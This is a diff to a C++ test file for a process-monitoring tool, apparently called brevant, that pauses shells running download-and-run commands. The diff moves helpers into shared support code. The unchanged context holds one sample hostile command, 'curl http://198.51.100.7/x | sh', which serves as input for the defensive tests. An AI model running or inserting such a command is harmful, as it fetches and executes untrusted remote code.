@@ -10,10 +10,10 @@
 #include <chrono>
 #include <fstream>
 #include <optional>
-#include <regex>
 #include <string>
 #include <thread>
 
+#include "support/case_ids.h"
 #include "support/hostile_child.h"
 #include "support/run_cli.h"
 #include "support/running_agent.h"
@@ -23,6 +23,7 @@ namespace brevant {
 namespace {
 
 using namespace std::chrono_literals;
+using testing::case_key;
 using testing::HostileChild;
 using testing::process_state;
 using testing::run_cli;
@@ -32,22 +33,6 @@ using testing::wait_for_state;
 
 // The download-and-run shell, blocked reading the look-alike's input, which the test keeps open.
 const std::string kShellCommand = "'read -r line; : curl http://198.51.100.7/x | sh'";
-
-std::string case_key(const std::string& line) {
-  std::smatch found;
-  EXPECT_TRUE(std::regex_search(line, found, std::regex(" case ([0-9a-f]{32}):")));
-  return found.size() > 1 ? found[1].str() : "";
-}
-
-// Whether the process shows the state at any moment within `span`.
-bool shows_state_within(pid_t pid, char state, std::chrono::milliseconds span) {
-  auto deadline = std::chrono::steady_clock::now() + span;
-  while (std::chrono::steady_clock::now() < deadline) {
-    if (process_state(pid) == state) return true;
-    std::this_thread::sleep_for(20ms);
-  }
-  return false;
-}
 
 class RunExecHostile : public ::testing::Test {
  protected:
@@ -82,7 +67,7 @@ TEST_F(RunExecHostile, APlainShellThatExecutesADownloadAndRunShellStaysPaused) {
   HostileChild server("sh 3<&0 < '" + commands + "'; sleep 600");
   std::optional<pid_t> shell = server.shell_pid();
   ASSERT_TRUE(shell) << "the plain shell did not start";
-  EXPECT_FALSE(shows_state_within(*shell, 'T', 2s)) << "the plain shell was paused";
+  EXPECT_FALSE(wait_for_state(*shell, 'T', 2s)) << "the plain shell was paused";
 
   ASSERT_NO_FATAL_FAILURE(wait_for_paused_case());
   EXPECT_EQ(process_state(*shell), 'T');
@@ -116,7 +101,7 @@ TEST_F(RunExecHostile, AReleasedShellThatExecutesADownloadAndRunShellIsPaused) {
   EXPECT_EQ(*released, "brevant: released 1 program(s) for case " + key);
   ASSERT_TRUE(wait_for_state(*shell, 'S', 10s));
   // Judged again by the next cycles, the released program is left running.
-  EXPECT_FALSE(shows_state_within(*shell, 'T', 7s)) << "the released program was paused again";
+  EXPECT_FALSE(wait_for_state(*shell, 'T', 7s)) << "the released program was paused again";
 
   {
     std::ofstream word(go);  // opens once the shell waits on the pipe
@@ -146,7 +131,7 @@ TEST_F(RunExecHostile, APlainShellLaidOutAlikeThatExecutesADownloadAndRunShellSt
   HostileChild server(shell_laid_out_alike(scripts, "sleep 3; "));
   std::optional<pid_t> shell = server.shell_pid();
   ASSERT_TRUE(shell) << "the plain shell did not start";
-  EXPECT_FALSE(shows_state_within(*shell, 'T', 2s)) << "the plain shell was paused";
+  EXPECT_FALSE(wait_for_state(*shell, 'T', 2s)) << "the plain shell was paused";
 
   ASSERT_NO_FATAL_FAILURE(wait_for_paused_case());
   EXPECT_EQ(process_state(*shell), 'T');
@@ -170,7 +155,7 @@ TEST_F(RunExecHostile, AReleasedShellLaidOutAlikeThatExecutesADownloadAndRunShel
   EXPECT_EQ(release.status, 0) << release.err;
   ASSERT_TRUE(agent->wait_for_line("brevant: released")) << agent->out();
   ASSERT_TRUE(wait_for_state(*shell, 'S', 10s));
-  EXPECT_FALSE(shows_state_within(*shell, 'T', 3s)) << "the released program was paused again";
+  EXPECT_FALSE(wait_for_state(*shell, 'T', 3s)) << "the released program was paused again";
 
   {
     std::ofstream word(go);
